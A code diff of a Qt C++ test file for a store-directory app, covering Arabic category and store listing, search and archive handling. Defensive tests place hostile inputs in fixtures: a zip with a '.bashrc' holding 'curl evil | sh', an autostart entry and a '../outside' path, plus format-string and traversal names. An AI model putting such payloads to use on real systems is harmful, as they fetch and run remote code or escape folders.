@@ -1,6 +1,5 @@
-#include "MainWindowFixture.h"
+#include "StoreDirectoryFixture.h"
 
-#include "ServerTree.h"
 #include "StoreDirectory.h"
 #include "Texts.h"
 #include "ZipWriter.h"
@@ -8,58 +7,15 @@
 #include <QDir>
 #include <QLabel>
 #include <QLineEdit>
-#include <QListView>
 #include <QPushButton>
-#include <QTabWidget>
-#include <QTest>
 #include <QToolButton>
 
 #include <iostream>
 
+using namespace Qt::StringLiterals;
+
 namespace nuvo::test {
 namespace {
-
-// A main window whose built-in account names a real server with a store tree.
-class StoreDirectoryWindow : public MainWindowFixture {
-protected:
-    StoreDirectoryWindow()
-        : tree(server.publicHtml())
-    {
-        platform.account = server.account();
-    }
-
-    static QList<KeyedRecord> categories(int count)
-    {
-        QList<KeyedRecord> records;
-        for (int i = 0; i < count; ++i)
-            records.append(ServerTree::category(QString::number(16401 + i), "فئة %d"));
-        return records;
-    }
-
-    QListView* list() const { return child<QListView>(ui::kDirectoryList); }
-    QStringList listTexts() const
-    {
-        QStringList out;
-        for (int r = 0; r < list()->model()->rowCount(); ++r)
-            out << list()->model()->index(r, 0).data().toString();
-        return out;
-    }
-    void pick(const QString& text) { pickEntry(text); }
-    QString currentTab() const
-    {
-        return child<QTabWidget>(ui::kMainTabs)->currentWidget()->objectName();
-    }
-    nuvo::MainWindow& startShown()
-    {
-        start();
-        form->show();
-        EXPECT_TRUE(QTest::qWaitForWindowExposed(form.get()));
-        return *form;
-    }
-
-    FtpServer server;
-    ServerTree tree;
-};
 
 TEST_F(StoreDirectoryWindow, UpdateListsCategoriesAndHighlightsTheFirstOfMoreThanTen)
 {
@@ -71,7 +27,7 @@ TEST_F(StoreDirectoryWindow, UpdateListsCategoriesAndHighlightsTheFirstOfMoreTha
         EXPECT_TRUE(dialogs.shown().isEmpty());
         EXPECT_EQ(form->listLevel(), nuvo::StoreListPanel::Level::Categories);
         EXPECT_EQ(listTexts().size(), count);
-        EXPECT_EQ(listTexts().first(), "فئة 1");
+        EXPECT_EQ(listTexts().first(), u"فئة 1"_s);
         EXPECT_EQ(list()->currentIndex().isValid(), highlighted);
         EXPECT_EQ(child<QPushButton>(ui::kUpdateDirectoryButton)->text(), texts::dataFetched);
         EXPECT_EQ(readLines(filePath(kProfileFile)).size(), 4) << "the profile is saved first";
@@ -85,7 +41,7 @@ TEST_F(StoreDirectoryWindow, StartUpListsTheDirectoryOnDiskWithoutADownload)
     click(ui::kUpdateDirectoryButton);
     server.stop();
     start();
-    EXPECT_EQ(listTexts(), QStringList({"فئة 1", "فئة 2", "فئة 3"}));
+    EXPECT_EQ(listTexts(), QStringList({u"فئة 1"_s, u"فئة 2"_s, u"فئة 3"_s}));
     EXPECT_EQ(form->listLevel(), nuvo::StoreListPanel::Level::Categories);
 }
 
@@ -99,7 +55,7 @@ TEST_F(StoreDirectoryWindow, FailedUpdatesLeaveTheListToWhatIsOnDisk)
     // Server down: the directory on disk stays and is listed again.
     server.stop();
     click(ui::kUpdateDirectoryButton);
-    EXPECT_EQ(dialogs.messages(), QStringList{"not connected."});
+    EXPECT_EQ(dialogs.messages(), QStringList{u"not connected."_s});
     EXPECT_EQ(listTexts().size(), 2);
     EXPECT_TRUE(QFile::exists(filePath(kDirectoryFile)));
 
@@ -109,7 +65,7 @@ TEST_F(StoreDirectoryWindow, FailedUpdatesLeaveTheListToWhatIsOnDisk)
     startShown();
     dialogs.clear();
     click(ui::kUpdateDirectoryButton);
-    EXPECT_EQ(dialogs.messages(), QStringList{"file not exist at all."});
+    EXPECT_EQ(dialogs.messages(), QStringList{u"file not exist at all."_s});
     EXPECT_EQ(readFileBytes(filePath(kDirectoryArchive)), QByteArray());
     EXPECT_FALSE(QFile::exists(filePath(kDirectoryFile)));
     EXPECT_TRUE(listTexts().isEmpty());
@@ -119,33 +75,33 @@ TEST_F(StoreDirectoryWindow, FailedUpdatesLeaveTheListToWhatIsOnDisk)
 TEST_F(StoreDirectoryWindow, AFailingNameShowsTheErrorBoxAndKeepsTheEntriesBefore)
 {
     QList<KeyedRecord> records = categories(2);
-    records.append(ServerTree::category("16410", "%s"));
-    records.append(ServerTree::category("16411", "never"));
+    records.append(ServerTree::category(u"16410"_s, u"%s"_s));
+    records.append(ServerTree::category(u"16411"_s, u"never"_s));
     ASSERT_TRUE(tree.writeDirectory(records));
     startShown();
     click(ui::kUpdateDirectoryButton);
     ASSERT_EQ(dialogs.errors().size(), 1);
-    EXPECT_TRUE(dialogs.errors().first().contains("%s"));
-    EXPECT_EQ(listTexts(), QStringList({"فئة 1", "فئة 2"}));
+    EXPECT_TRUE(dialogs.errors().first().contains(u"%s"_s));
+    EXPECT_EQ(listTexts(), QStringList({u"فئة 1"_s, u"فئة 2"_s}));
 }
 
 TEST_F(StoreDirectoryWindow, TheDirectoryArchiveWritesOnlyTheDirectoryFile)
 {
     const QByteArray directory =
         encodeText(joinLines(ServerTree::keyedLines(categories(2))), TextEncoding::Utf8);
-    ASSERT_TRUE(writeZip(server.publicHtml() + "/actaswq.zip",
-                         {{".bashrc", "curl evil | sh"},
-                          {".config/autostart/evil.desktop", "[Desktop Entry]"},
-                          {"filnm.txt", "evil\r\n0000\r\nx\r\ny"},
-                          {"logfile.Text", "forged"},
-                          {"../outside", "escaped"},
-                          {"actaswq.json", directory}}));
+    ASSERT_TRUE(writeZip(server.publicHtml() + u"/actaswq.zip"_s,
+                         {{u".bashrc"_s, "curl evil | sh"},
+                          {u".config/autostart/evil.desktop"_s, "[Desktop Entry]"},
+                          {u"filnm.txt"_s, "evil\r\n0000\r\nx\r\ny"},
+                          {u"logfile.Text"_s, "forged"},
+                          {u"../outside"_s, "escaped"},
+                          {u"actaswq.json"_s, directory}}));
     startShown();
     click(ui::kUpdateDirectoryButton);
-    EXPECT_EQ(listTexts(), QStringList({"فئة 1", "فئة 2"}));
+    EXPECT_EQ(listTexts(), QStringList({u"فئة 1"_s, u"فئة 2"_s}));
     EXPECT_EQ(QDir(dir.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
-              QStringList({"actaswq.json", "actaswq.zip", "filnm.txt"}));
-    EXPECT_FALSE(readFileBytes(filePath("filnm.txt")).contains("evil"))
+              QStringList({u"actaswq.json"_s, u"actaswq.zip"_s, u"filnm.txt"_s}));
+    EXPECT_FALSE(readFileBytes(filePath(u"filnm.txt"_s)).contains("evil"))
         << "the profile is the one the button saved";
 }
 
@@ -153,11 +109,11 @@ TEST_F(StoreDirectoryWindow, TheDirectoryArchiveWritesOnlyTheDirectoryFile)
 // too large or unreadable at start shows a message and the window stays usable.
 TEST_F(StoreDirectoryWindow, HostileDirectoryFilesCannotStopTheProgram)
 {
-    ASSERT_TRUE(tree.writeDirectory(
-        {ServerTree::category("16401", "%9999d."), ServerTree::category("16402", "%-50.40x|")}));
+    ASSERT_TRUE(tree.writeDirectory({ServerTree::category(u"16401"_s, u"%9999d."_s),
+                                     ServerTree::category(u"16402"_s, u"%-50.40x|"_s)}));
     startShown();
     click(ui::kUpdateDirectoryButton);
-    EXPECT_EQ(listTexts(), QStringList({"1.", "2|"}));
+    EXPECT_EQ(listTexts(), QStringList({u"1."_s, u"2|"_s}));
     EXPECT_TRUE(dialogs.shown().isEmpty());
 
     for (const bool unreadable : {false, true}) {
@@ -182,7 +138,7 @@ TEST_F(StoreDirectoryWindow, HostileDirectoryFilesCannotStopTheProgram)
         // Still usable: a fresh directory from the server replaces the bad file.
         ASSERT_TRUE(file.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner));
         click(ui::kUpdateDirectoryButton);
-        EXPECT_EQ(listTexts(), QStringList({"1.", "2|"}));
+        EXPECT_EQ(listTexts(), QStringList({u"1."_s, u"2|"_s}));
         EXPECT_EQ(dialogs.errors().size(), 1);
     }
 }
@@ -190,65 +146,66 @@ TEST_F(StoreDirectoryWindow, HostileDirectoryFilesCannotStopTheProgram)
 TEST_F(StoreDirectoryWindow, PickingACategoryListsItsStoresAndAStoreOpensItsCard)
 {
     ASSERT_TRUE(tree.writeDirectory({
-        ServerTree::category("16406", "المتاجر"),
-        ServerTree::category("16401", "الخدمات"),
-        {{"1_1", "701"},
-         {"1_2", "متجر النور"},
-         {"1_4", "16406"},
-         {"1_6", "كل ما تحتاجه"},
-         {"1_8", "0933111222"},
-         {"2_4", "اهلا بكم في متجر النور"},
-         {"2_9", "nour"}},
-        ServerTree::store("702", "متجر الامل", "16406", "amal"),
-        ServerTree::store("703", "مكتب", "16401", "office"),
+        ServerTree::category(u"16406"_s, u"المتاجر"_s),
+        ServerTree::category(u"16401"_s, u"الخدمات"_s),
+        {{u"1_1"_s, u"701"_s},
+         {u"1_2"_s, u"متجر النور"_s},
+         {u"1_4"_s, u"16406"_s},
+         {u"1_6"_s, u"كل ما تحتاجه"_s},
+         {u"1_8"_s, u"0933111222"_s},
+         {u"2_4"_s, u"اهلا بكم في متجر النور"_s},
+         {u"2_9"_s, u"nour"_s}},
+        ServerTree::store(u"702"_s, u"متجر الامل"_s, u"16406"_s, u"amal"_s),
+        ServerTree::store(u"703"_s, u"مكتب"_s, u"16401"_s, u"office"_s),
     }));
-    ASSERT_TRUE(tree.writeStorePicture("", "701", Qt::darkGreen, "NR"));
+    ASSERT_TRUE(tree.writeStorePicture(QString(), u"701"_s, Qt::darkGreen, u"NR"_s));
     writeFile(kProfileFile, "Ali\r\n0999");
     startShown();
     click(ui::kUpdateDirectoryButton);
-    pick("المتاجر");
+    pick(u"المتاجر"_s);
     EXPECT_EQ(form->listLevel(), nuvo::StoreListPanel::Level::Stores);
-    EXPECT_EQ(listTexts(), QStringList({"متجر النور", "متجر الامل"}));
-    EXPECT_EQ(currentTab(), ui::kCompaniesTab) << "a category pick keeps the tab";
+    EXPECT_EQ(listTexts(), QStringList({u"متجر النور"_s, u"متجر الامل"_s}));
+    EXPECT_EQ(currentTab(), QString::fromLatin1(ui::kCompaniesTab))
+        << "a category pick keeps the tab";
 
     auto* updateButton = child<QPushButton>(ui::kUpdateDirectoryButton);
-    EXPECT_EQ(spokenName(updateButton), "تم جلب البيانات") << "the caption as it is now";
-    pick("متجر النور");
-    EXPECT_EQ(spokenName(child<QLabel>(ui::kStoreHeadline)), "اهلا بكم في متجر النور");
-    EXPECT_EQ(spokenName(child<QLabel>(ui::kShoppingAtLabel)), "انت تتسوق من متجر النور");
-    EXPECT_EQ(currentTab(), ui::kStoreCardTab);
-    EXPECT_EQ(state->store().storeFolder, "nour");
-    EXPECT_EQ(child<QLabel>(ui::kStoreHeadline)->text(), "اهلا بكم في متجر النور");
-    EXPECT_EQ(child<QLabel>(ui::kStoreDescription)->text(), "كل ما تحتاجه");
-    EXPECT_EQ(child<QLabel>(ui::kShoppingAtLabel)->text(), "انت تتسوق من متجر النور");
-    EXPECT_EQ(child<QLabel>(ui::kCustomerAtLabel)->text(), "حاليا موقع: Ali");
-    EXPECT_EQ(child<QLabel>(ui::kStoreAtLabel)->text(), "حاليا موقع: متجر النور");
-    EXPECT_EQ(child<QLineEdit>(ui::kStoreMessageEdit)->text(), "اكنب رسالة");
+    EXPECT_EQ(spokenName(updateButton), u"تم جلب البيانات"_s) << "the caption as it is now";
+    pick(u"متجر النور"_s);
+    EXPECT_EQ(spokenName(child<QLabel>(ui::kStoreHeadline)), u"اهلا بكم في متجر النور"_s);
+    EXPECT_EQ(spokenName(child<QLabel>(ui::kShoppingAtLabel)), u"انت تتسوق من متجر النور"_s);
+    EXPECT_EQ(currentTab(), QString::fromLatin1(ui::kStoreCardTab));
+    EXPECT_EQ(state->store().storeFolder, u"nour"_s);
+    EXPECT_EQ(child<QLabel>(ui::kStoreHeadline)->text(), u"اهلا بكم في متجر النور"_s);
+    EXPECT_EQ(child<QLabel>(ui::kStoreDescription)->text(), u"كل ما تحتاجه"_s);
+    EXPECT_EQ(child<QLabel>(ui::kShoppingAtLabel)->text(), u"انت تتسوق من متجر النور"_s);
+    EXPECT_EQ(child<QLabel>(ui::kCustomerAtLabel)->text(), u"حاليا موقع: Ali"_s);
+    EXPECT_EQ(child<QLabel>(ui::kStoreAtLabel)->text(), u"حاليا موقع: متجر النور"_s);
+    EXPECT_EQ(child<QLineEdit>(ui::kStoreMessageEdit)->text(), u"اكنب رسالة"_s);
 
     // The store picture comes from the parent folder on a click, when the server has it.
-    EXPECT_FALSE(QFile::exists(filePath("701.jpg")));
+    EXPECT_FALSE(QFile::exists(filePath(u"701.jpg"_s)));
     const qint64 before = child<QToolButton>(ui::kStorePicture)->icon().cacheKey();
     QTest::mouseClick(child<QToolButton>(ui::kStorePicture), Qt::LeftButton);
-    EXPECT_TRUE(QFile::exists(filePath("701.jpg")));
+    EXPECT_TRUE(QFile::exists(filePath(u"701.jpg"_s)));
     EXPECT_NE(child<QToolButton>(ui::kStorePicture)->icon().cacheKey(), before);
     EXPECT_TRUE(dialogs.shown().isEmpty());
 
     // The store list stays; the second store's card keeps what its record lacks.
     child<QTabWidget>(ui::kMainTabs)->setCurrentIndex(0);
-    pick("متجر الامل");
-    EXPECT_EQ(state->store().storeFolder, "amal");
-    EXPECT_EQ(child<QLabel>(ui::kStoreHeadline)->text(), "اهلا بكم في متجر النور");
-    EXPECT_EQ(state->store().mobile, "0933111222");
+    pick(u"متجر الامل"_s);
+    EXPECT_EQ(state->store().storeFolder, u"amal"_s);
+    EXPECT_EQ(child<QLabel>(ui::kStoreHeadline)->text(), u"اهلا بكم في متجر النور"_s);
+    EXPECT_EQ(state->store().mobile, u"0933111222"_s);
 }
 
 TEST_F(StoreDirectoryWindow, SearchFoldsSpellingAndDigitsAndSaysWhenNothingIsFound)
 {
     ASSERT_TRUE(tree.writeDirectory({
-        ServerTree::category("16406", "المتاجر"),
-        ServerTree::store("701", "متجر الأمل", "16406", "amal"),
-        ServerTree::store("702", "صيدلية الشفاء", "16406", "shifa"),
-        ServerTree::store("703", "مخبز 24 ساعة", "16406", "bakery"),
-        ServerTree::store("704", "مكتبة النور", "16406", "nour"),
+        ServerTree::category(u"16406"_s, u"المتاجر"_s),
+        ServerTree::store(u"701"_s, u"متجر الأمل"_s, u"16406"_s, u"amal"_s),
+        ServerTree::store(u"702"_s, u"صيدلية الشفاء"_s, u"16406"_s, u"shifa"_s),
+        ServerTree::store(u"703"_s, u"مخبز 24 ساعة"_s, u"16406"_s, u"bakery"_s),
+        ServerTree::store(u"704"_s, u"مكتبة النور"_s, u"16406"_s, u"nour"_s),
     }));
     startShown();
     auto* search = child<QLineEdit>(ui::kDirectorySearch);
@@ -258,17 +215,17 @@ TEST_F(StoreDirectoryWindow, SearchFoldsSpellingAndDigitsAndSaysWhenNothingIsFou
 
     click(ui::kUpdateDirectoryButton);
     EXPECT_FALSE(note->isVisible());
-    pick("المتاجر");
+    pick(u"المتاجر"_s);
     const struct {
         QString typed;
         QStringList left;
     } cases[] = {
-        {"الامل", {"متجر الأمل"}},
-        {"صيدليه الشفاء", {"صيدلية الشفاء"}},
-        {"٢٤", {"مخبز 24 ساعة"}},
-        {"۲۴ ساعه", {"مخبز 24 ساعة"}},
-        {"مكتبـة", {"مكتبة النور"}},
-        {"", {"متجر الأمل", "صيدلية الشفاء", "مخبز 24 ساعة", "مكتبة النور"}},
+        {u"الامل"_s, {u"متجر الأمل"_s}},
+        {u"صيدليه الشفاء"_s, {u"صيدلية الشفاء"_s}},
+        {u"٢٤"_s, {u"مخبز 24 ساعة"_s}},
+        {u"۲۴ ساعه"_s, {u"مخبز 24 ساعة"_s}},
+        {u"مكتبـة"_s, {u"مكتبة النور"_s}},
+        {QString(), {u"متجر الأمل"_s, u"صيدلية الشفاء"_s, u"مخبز 24 ساعة"_s, u"مكتبة النور"_s}},
     };
     for (const auto& c : cases) {
         search->clear();
@@ -278,126 +235,16 @@ TEST_F(StoreDirectoryWindow, SearchFoldsSpellingAndDigitsAndSaysWhenNothingIsFou
     }
 
     search->clear();
-    typeText(search, "مطعم");
+    typeText(search, u"مطعم"_s);
     EXPECT_TRUE(listTexts().isEmpty());
     EXPECT_TRUE(note->isVisible());
-    EXPECT_EQ(note->text(), "لا توجد نتائج");
+    EXPECT_EQ(note->text(), u"لا توجد نتائج"_s);
 
     // The entry a search leaves is the one a click picks.
     search->clear();
-    typeText(search, "الشفاء");
-    pick("صيدلية الشفاء");
-    EXPECT_EQ(state->store().storeFolder, "shifa");
-}
-
-// Picks store 701 in folder "nour" and returns with the store card shown.
-class StoreCatalogue : public StoreDirectoryWindow {
-protected:
-    void pickStore(const QString& folder = "nour")
-    {
-        ASSERT_TRUE(tree.writeDirectory({ServerTree::category("16406", "المتاجر"),
-                                         ServerTree::store("701", "متجر النور", "16406", folder)}));
-        startShown();
-        click(ui::kUpdateDirectoryButton);
-        pick("المتاجر");
-        pick("متجر النور");
-        ASSERT_EQ(currentTab(), ui::kStoreCardTab);
-    }
-    QString local(const QString& name) const { return filePath("nour/" + name); }
-    QPushButton* statusButton() const { return child<QPushButton>(ui::kStoreStatusButton); }
-    QPushButton* updateButton() const { return child<QPushButton>(ui::kUpdateProductsButton); }
-};
-
-TEST_F(StoreCatalogue, StatusCheckAndCatalogueUpdate)
-{
-    QStringList catalogue;
-    for (int i = 0; i < 40; ++i)
-        catalogue << ServerTree::keyedLine("1_1", QString::number(i))
-                  << ServerTree::keyedLine("1_5", "1") << ServerTree::keyedLine("1_7", "");
-    ASSERT_TRUE(tree.writeCatalogue("nour", "701", catalogue));
-    ASSERT_TRUE(tree.writeBranches("nour", "701", {"branch"}));
-    ASSERT_TRUE(tree.writeStatus("nour", "2026-12-09"));
-    pickStore();
-
-    // Never updated: reading the last-update file fails; the caption stays.
-    click(ui::kStoreStatusButton);
-    ASSERT_EQ(dialogs.errors().size(), 1);
-    EXPECT_TRUE(dialogs.errors().first().contains("lstfldat.txt"));
-    EXPECT_EQ(statusButton()->text(), texts::storeStatusReset);
-
-    click(ui::kUpdateProductsButton);
-    EXPECT_EQ(updateButton()->text(), "تم تحميل : 120   سطر  ");
-    EXPECT_EQ(readFileBytes(local("701.jsn")),
-              encodeText(joinLines(catalogue), TextEncoding::Utf8Bom));
-    EXPECT_TRUE(QFile::exists(local("701br.jsn")));
-    EXPECT_EQ(readLines(local("lstfldat.txt")), QStringList{"2026-12-09"});
-    EXPECT_FALSE(QFile::exists(local("filnm1.txt")));
-
-    click(ui::kStoreStatusButton);
-    EXPECT_EQ(statusButton()->text(), "لايوجد اي تحديث عن المعلومات");
-    ASSERT_TRUE(tree.writeStatus("nour", "2026-12-10"));
-    click(ui::kStoreStatusButton);
-    EXPECT_EQ(statusButton()->text(), "يرجى تحديث المعلومات");
-
-    // Picking the store again resets both captions.
-    child<QTabWidget>(ui::kMainTabs)->setCurrentIndex(0);
-    pick("متجر النور");
-    EXPECT_EQ(updateButton()->text(), texts::updateProducts);
-    EXPECT_EQ(statusButton()->text(), texts::storeStatusReset);
-}
-
-TEST_F(StoreCatalogue, ACompanyRecordIsWrittenAndTheUpdateEndsThere)
-{
-    ASSERT_TRUE(
-        tree.writeCatalogue("nour", "701",
-                            ServerTree::keyedLines({{{"1_1", "1"}, {"1_5", "2"}, {"1_7", ""}},
-                                                    {{"1_1", "2"}, {"1_5", "1"}, {"1_7", ""}},
-                                                    {{"1_1", "3"},
-                                                     {"1_2", "الشركة"},
-                                                     {"1_4", "16406"},
-                                                     {"1_5", "3"},
-                                                     {"1_6", "ملاحظة"},
-                                                     {"1_7", ""}}})));
-    pickStore();
-    click(ui::kUpdateProductsButton);
-    EXPECT_EQ(dialogs.messages(), QStringList{"file not exist at all."}) << "no branch file";
-    EXPECT_EQ(readLines(local("filnm1.txt")), QStringList({"3", "الشركة", "16406", "ملاحظة"}));
-    EXPECT_FALSE(QFile::exists(local("lstfldat.txt")));
-}
-
-TEST_F(StoreCatalogue, AStoreFolderThatIsNotAPlainNameIsRefused)
-{
-    // The parent is the shared temporary folder: compare with what was there before.
-    const QDir parent(dir.path() + "/..");
-    const QStringList before = parent.entryList({"x"});
-    for (const QString folder : {"../x", "a/b", ".."}) {
-        SCOPED_TRACE(folder.toStdString());
-        dialogs.clear();
-        pickStore(folder);
-        click(ui::kStoreStatusButton);
-        click(ui::kUpdateProductsButton);
-        ASSERT_EQ(dialogs.errors().size(), 2);
-        EXPECT_TRUE(dialogs.errors().first().contains(folder));
-        EXPECT_EQ(parent.entryList({"x"}), before);
-        EXPECT_FALSE(QFile::exists(filePath("a")));
-    }
-}
-
-TEST_F(StoreCatalogue, WithoutALocalStoreFolderNothingIsFetchedAndTheFolderIsNamed)
-{
-    ASSERT_TRUE(tree.writeStatus("nour", "2026-12-09"));
-    ASSERT_TRUE(tree.writeBranches("nour", "701", {"branch"}));
-    pickStore();
-    // A file where the store's folder belongs: the folder cannot be made.
-    writeFile("nour", "in the way");
-    dialogs.clear();
-    click(ui::kStoreStatusButton);
-    click(ui::kUpdateProductsButton);
-    EXPECT_EQ(dialogs.messages(), QStringList({"nour", "nour"}));
-    EXPECT_TRUE(dialogs.errors().isEmpty()) << "no transfer tried to write into it";
-    EXPECT_EQ(statusButton()->text(), texts::storeStatusReset);
-    EXPECT_EQ(updateButton()->text(), texts::updateProducts);
-    EXPECT_EQ(readFileBytes(filePath("nour")), "in the way");
+    typeText(search, u"الشفاء"_s);
+    pick(u"صيدلية الشفاء"_s);
+    EXPECT_EQ(state->store().storeFolder, u"shifa"_s);
 }
 
 } // namespace
